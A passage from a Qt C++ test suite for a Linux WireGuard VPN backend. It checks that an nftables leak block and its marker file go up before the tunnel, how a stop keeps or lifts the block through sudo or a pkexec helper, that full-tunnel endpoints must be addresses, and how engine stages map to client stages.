        QVERIFY(m_runner->lines().contains(Sudo + u" -n rm -f "_s + m_dir->filePath(u"etc/quorvel.conf"_s)));
    }

    // A full tunnel goes up behind the leak block: the sudo route installs the ruleset it builds and the
    // marker before wg-quick's first packet; the helper is asked for both in its one "up". A user's stop
    // lifts the block once the link is gone; a stop that keeps it leaves it.
    void leakBlockGoesUpBeforeTheLink_data() { bothRoutes(); }
    // Follows one block through its life: set up by a start, kept by one stop and lifted by the
    // next.
    void leakBlockGoesUpBeforeTheLink()
    {
        QFETCH(bool, helper);
        if (helper)
            installHelper();
        const QString full =
            QString(Config).replace(u"AllowedIPs = 10.66.0.0/24"_s, u"AllowedIPs = 0.0.0.0/0"_s);
        const QString marker = m_dir->filePath(u"run/quorvel/blocked"_s);
        waitForTask(m_backend->initialize(u"quorvel"_s));
        // Must be set before the start that uses it. On the helper route the values show up as
        // --allow-lan, --panel and --panel-port 8077; the entry that is no address is dropped, as
        // it could not go into a firewall rule.
        m_backend->setLeakBlockSettings({true, {u"127.0.0.1"_s, u"not an address"_s}, 8077});
        waitForTask(m_backend->startVpn({}, full, {}));

        if (helper) {
            QCOMPARE(m_runner->lines().filter(u"pkexec"_s),
                     QStringList{Pkexec + u' ' + helperPath()
                                 + u" up --block --allow-lan --panel 127.0.0.1 --panel-port 8077"_s});
        } else {
            const QStringList lines = m_runner->linesStartingWith(Sudo);
            const qsizetype nft = lines.indexOf(Sudo + u" -n nft -f -"_s);
            const qsizetype mark = lines.indexOf(Sudo + u" -n install -D -m 644 /dev/stdin "_s + marker);
            const qsizetype up = lines.indexOf(Sudo + u" -n wg-quick up quorvel"_s);
            // The marker comes before the ruleset and the ruleset before the link. Were the link
            // brought up first, traffic could leave before the block is there.
            QVERIFY2(mark >= 0 && nft > mark && up > nft, qPrintable(lines.join(u'\n')));
            // The ruleset goes to nft through standard input, so it has to be read from the
            // recorded call and not from its command line.
            QByteArray ruleset;
            for (const auto &call : m_runner->calls()) {
                if (call.arguments.contains(u"nft"_s))
                    ruleset = call.input;
            }
            // The endpoint has to be let through, or the tunnel could not reach its own server,
            // and the panel's address is let through beside it.
            QVERIFY2(ruleset.contains("table inet quorvel") && ruleset.contains("10.99.0.1")
                         && ruleset.contains("127.0.0.1") && !ruleset.contains("not an address"),
                     ruleset.constData());
        }

        // The link is up and the block in place (the marker stands for it).
        QVERIFY(QDir().mkpath(QFileInfo(marker).path()));
        // The scripted commands create no files, so the test writes the marker itself. The backend
        // looks for it on disk to learn whether a block is in place.
        QVERIFY(QFile(marker).open(QIODevice::WriteOnly));
        // Forgets the start's commands, whose own nft call would otherwise be found by the next
        // check.
        m_runner->clearCalls();
        waitForTask(m_backend->stopVpn(TunnelStop::KeepBlock));
        QVERIFY(m_runner->lines().filter(u"nft"_s).isEmpty());
        QVERIFY(m_runner->lines().filter(u"unblock"_s).isEmpty());

        m_runner->clearCalls();
        waitForTask(m_backend->stopVpn(TunnelStop::LiftBlock));
        if (helper) {
            // The helper lifts it within its "down"; a marker still there afterwards (this stand-in helper
            // leaves it) is lifted on its own.
            QCOMPARE(m_runner->lines().filter(u"pkexec"_s),
                     (QStringList{Pkexec + u' ' + helperPath() + u" down --unblock"_s,
                                  Pkexec + u' ' + helperPath() + u" unblock"_s}));
        } else {
            // On the sudo route lifting takes two steps, a further nft call and the removal of the
            // marker.
            QVERIFY(m_runner->lines().contains(Sudo + u" -n nft -f -"_s));
            QVERIFY(m_runner->lines().contains(Sudo + u" -n rm -f "_s + marker));
        }
    }

    // The sudo route's marker goes in before the ruleset; when nft fails, a marker of its own goes again,
    // one that stood for an earlier block stays with it.
    void failedBlockTakesOnlyItsOwnMarker_data()
    {
        QTest::addColumn<bool>("blockedBefore");
        QTest::newRow("no block before") << false;
        QTest::newRow("a block before") << true;
    }
    // Whether a marker existed before the start decides if it may be removed after the failure.
    // Removing an older one would hide a block that is still in force.
    void failedBlockTakesOnlyItsOwnMarker()
    {
        QFETCH(bool, blockedBefore);
        const QString marker = m_dir->filePath(u"run/quorvel/blocked"_s);
        if (blockedBefore) {
            QVERIFY(QDir().mkpath(QFileInfo(marker).path()));
            QVERIFY(QFile(marker).open(QIODevice::WriteOnly));
        }
        m_runner->script(Sudo + u" -n nft -f -"_s, 1, {}, "nft: Operation not permitted\n");
        waitForTask(m_backend->initialize(u"quorvel"_s));
        const QString full =
            QString(Config).replace(u"AllowedIPs = 10.66.0.0/24"_s, u"AllowedIPs = 0.0.0.0/0"_s);
        QCOMPARE(processErrorOf(m_backend->startVpn({}, full, {})), u"nft: Operation not permitted"_s);
        const QStringList lines = m_runner->linesStartingWith(Sudo);
        // A block that cannot be put up ends the start: the link must not come up without it.
        QCOMPARE(lines.filter(u"wg-quick up"_s).size(), 0);
        // With no block before, the removal is expected; with one before, it must be absent from
        // the commands.
        QCOMPARE(lines.contains(Sudo + u" -n rm -f "_s + marker), !blockedBefore);
    }

    // A full tunnel names its endpoint by address: a host name would be looked up outside the tunnel.
    // Nothing is written or run for it. A split configuration may name it.
    void fullTunnelEndpointMustBeAnAddress_data() { bothRoutes(); }
    void fullTunnelEndpointMustBeAnAddress()
    {
        QFETCH(bool, helper);
        if (helper)
            installHelper();
        waitForTask(m_backend->initialize(u"quorvel"_s));
        // Changes two things, since it takes both to be refused: default routes for IPv4 and IPv6,
        // and a host name as the endpoint.
        const QString named = QString(Config)
                                  .replace(u"AllowedIPs = 10.66.0.0/24"_s, u"AllowedIPs = 0.0.0.0/0, ::/0"_s)
                                  .replace(u"10.99.0.1:51820"_s, u"exit.example.org:51820"_s);
        m_runner->clearCalls();
        QString refusal;
        try {
            waitForTask(m_backend->startVpn({}, named, {}));
        } catch (const std::exception &e) {
            refusal = QString::fromUtf8(e.what());
        }
        QCOMPARE(refusal, u"The tunnel configuration was refused: its endpoint must be an address."_s);
        QVERIFY(m_runner->lines().filter(u"pkexec"_s).isEmpty());
        QVERIFY(m_runner->linesStartingWith(Sudo).isEmpty());

        // The same host name with the split routes is accepted, and as this is no full tunnel no
        // firewall command is run.
        const QString split = QString(Config).replace(u"10.99.0.1:51820"_s, u"exit.example.org:51820"_s);
        waitForTask(m_backend->startVpn({}, split, {}));
        QVERIFY(m_runner->lines().filter(u"nft"_s).isEmpty());
    }

    // A user who dismisses the dialog has not stopped anything, so the error is marked as a
    // refusal and the stage returns to `connected` once the listing still shows the link.
    void declinedStopLeavesTheTunnelUp()
    {
        installHelper();
        m_runner->script(ListWireGuard, 0, "quorvel UNKNOWN\n");
        m_runner->script(Pkexec, 126);
        waitForTask(m_backend->initialize(u"quorvel"_s));
        bool refused = false;
        QCOMPARE(processErrorOf(m_backend->stopVpn(TunnelStop::LiftBlock), nullptr, &refused),
                 u"Authorisation was declined."_s);
        QVERIFY(refused);
        // A single request: after a refused "down" the backend does not go on to ask for a
        // separate unblock, which would open a second dialog.
        QCOMPARE(m_runner->lines().filter(u"pkexec"_s),
                 QStringList{Pkexec + u' ' + helperPath() + u" down --unblock"_s});
        QCOMPARE(m_backend->stage(), WireGuardStage::connected);
    }

    // The client's stages are nearly the same set. The exception is that `noConnection` and
    // `disconnected` both become `disconnected`, so clients cannot tell a link that was never
    // there from one that was stopped.
    void engineMapsStages_data()
    {
        QTest::addColumn<WireGuardStage>("backend");
        QTest::addColumn<VpnStage>("client");
        QTest::newRow("noConnection") << WireGuardStage::noConnection << VpnStage::disconnected;
        QTest::newRow("disconnected") << WireGuardStage::disconnected << VpnStage::disconnected;
        QTest::newRow("connected") << WireGuardStage::connected << VpnStage::connected;
        QTest::newRow("connecting") << WireGuardStage::connecting << VpnStage::connecting;
        QTest::newRow("disconnecting") << WireGuardStage::disconnecting << VpnStage::disconnecting;
        QTest::newRow("waitingConnection")
            << WireGuardStage::waitingConnection << VpnStage::waitingConnection;
        QTest::newRow("authenticating") << WireGuardStage::authenticating << VpnStage::authenticating;
        QTest::newRow("reconnecting") << WireGuardStage::reconnecting << VpnStage::reconnecting;
        QTest::newRow("preparing") << WireGuardStage::preparing << VpnStage::preparing;
        QTest::newRow("denied") << WireGuardStage::denied << VpnStage::denied;
        QTest::newRow("exiting") << WireGuardStage::exiting << VpnStage::exiting;
    }
    void engineMapsStages()
    {
        QFETCH(WireGuardStage, backend);
        QFETCH(VpnStage, client);
        QCOMPARE(WireGuardEngine::mapStage(backend), client);
    }

    // Passes the backend's stages and failures through the engine. The second half fails the same
    // stop twice and changes just what the listing says about the link.
    void engineDrivesTheBackend()
    {
        // The application id comes from a callback and the extension's id is formed by adding
        // ".VPNExtension"; without a callback a built-in id is used.
        WireGuardEngine engine(*m_backend, [] { return u"app.quorvel.desktop"_s; });
        QCOMPARE(engine.extensionBundleId(), u"app.quorvel.desktop.VPNExtension"_s);
        QCOMPARE(WireGuardEngine(*m_backend).extensionBundleId(), u"com.kestrune.quorvel.VPNExtension"_s);

        QSignalSpy spy(&engine, &WireGuardEngine::stageStream);
        waitForTask(engine.initialize());
        QCOMPARE(m_backend->interfaceName(), u"quorvel"_s);
        QCOMPARE(engine.stage(), VpnStage::disconnected);
        // The configuration comes first here and the address second, the reverse of the backend's
        // `startVpn`. Both are strings, so the compiler would not notice a swap.
        waitForTask(engine.connect(Config, u"10.99.0.1:51820"_s));
        QCOMPARE(engine.stage(), VpnStage::connected);
        // One report from `initialize` and three from the start: disconnected, preparing,
        // connecting, connected. Index 1 is therefore the first stage of the start.
        QCOMPARE(spy.count(), 4);
        QCOMPARE(spy.at(1).at(0).value<VpnStage>(), VpnStage::preparing);

        // A failed stop is logged, never raised; its outcome says whether the link is gone.
        m_runner->script(Sudo + u" -n wg-quick down"_s, 1, {}, "not up\n");
        QTest::ignoreMessage(QtWarningMsg, "VPN: stop failed (tunnel probably already down) not up");
        // No link is listed, so the failed "down" still counts as a link that is gone; the error
        // is kept in the outcome beside it.
        const TunnelStopOutcome gone = waitForTask(engine.disconnect(TunnelStop::LiftBlock));
        QCOMPARE(engine.stage(), VpnStage::disconnected);
        QVERIFY(gone.linkGone && !gone.denied);
        QCOMPARE(gone.error, u"not up"_s);

        // From here on the listing shows the link, so the same failure now means that the tunnel
        // is still up, and the warning's wording changes with it.
        m_runner->script(ListWireGuard, 0, "quorvel UNKNOWN\n");
        QTest::ignoreMessage(QtWarningMsg, "VPN: stop failed, the tunnel is still up not up");
        const TunnelStopOutcome stays = waitForTask(engine.disconnect(TunnelStop::LiftBlock));
        QCOMPARE(engine.stage(), VpnStage::connected);
        QVERIFY(!stays.linkGone);
    }
};

// The tests need an event loop for the tasks but no display, so the application object is created
// without a GUI.
QTEST_GUILESS_MAIN(TestWireGuardLinux)
#include "tst_wireguard_linux.moc"
